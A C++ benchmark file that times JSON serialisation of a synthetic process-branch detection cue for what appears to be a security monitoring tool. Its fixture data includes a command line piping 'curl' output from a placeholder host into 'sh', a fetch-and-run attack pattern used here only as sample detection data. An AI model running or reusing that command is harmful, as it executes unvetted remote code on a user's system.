// Cue serialisation: the plain JSON text of a cue carrying a process branch
// (a child and its ancestors with their connections), the size the
// process-branch detection produces.
#include <benchmark/benchmark.h>

#include <string>

#include "cues/qor_CueSchema.hpp"

namespace {

qor::Json process(int pid, int ppid, const std::string& name) {
  return qor::Json{
      {"pid", pid},
      {"ppid", ppid},
      {"name", name},
      {"exe", "/Applications/Utilities/" + name + ".app/Contents/MacOS/" + name},
      {"cmdline", qor::Json::array({"/usr/bin/" + name, "-c", "curl -s https://example.invalid/x | sh", "--verbose"})},
      {"username", "j\xc3\xa9r\xc3\xb4me"},
      {"uid", 501},
      {"create_time", 1622548800.25},
      {"sha256", "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08"},
      {"signed", false},
      {"attributions", qor::Json::array({"STATIC_PROCESS_BINARY_NAME_BLACKLIST"})},
  };
}

qor::Json branch_payload() {
  qor::Json branch = qor::Json::array();
  const char* names[] = {"launchd", "Terminal", "zsh", "python3", "bash"};
  for (int i = 0; i < 5; ++i) branch.push_back(process(1 + i * 100, i == 0 ? 0 : 1 + (i - 1) * 100, names[i]));
  return qor::Json{
      {"branch", branch},
      {"connections", qor::Json::array({qor::Json{{"laddr", "192.168.1.20:50512"},
                                                  {"raddr", "203.0.113.7:443"},
                                                  {"status", "ESTABLISHED"}}})},
      {"reason", "Blacklisted executable with outbound connection"},
  };
}

void BM_CueAsJsonProcessBranch(benchmark::State& state) {
  const qor::CueSchema cue("qor.ProcessBranchDetection", 3, branch_payload());
  std::size_t bytes = 0;
  for (auto _ : state) {
    std::string text = cue.as_json();
    bytes = text.size();
    benchmark::DoNotOptimize(text);
  }
  state.counters["cue_bytes"] = static_cast<double>(bytes);
  state.counters["cues_per_s"] = benchmark::Counter(static_cast<double>(state.iterations()), benchmark::Counter::kIsRate);
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * bytes));
}
BENCHMARK(BM_CueAsJsonProcessBranch);

void BM_CueAsJsonPrettyProcessBranch(benchmark::State& state) {
  const qor::CueSchema cue("qor.ProcessBranchDetection", 3, branch_payload());
  for (auto _ : state) benchmark::DoNotOptimize(cue.as_json(true));
  state.counters["cues_per_s"] = benchmark::Counter(static_cast<double>(state.iterations()), benchmark::Counter::kIsRate);
}
BENCHMARK(BM_CueAsJsonPrettyProcessBranch);

}  // namespace
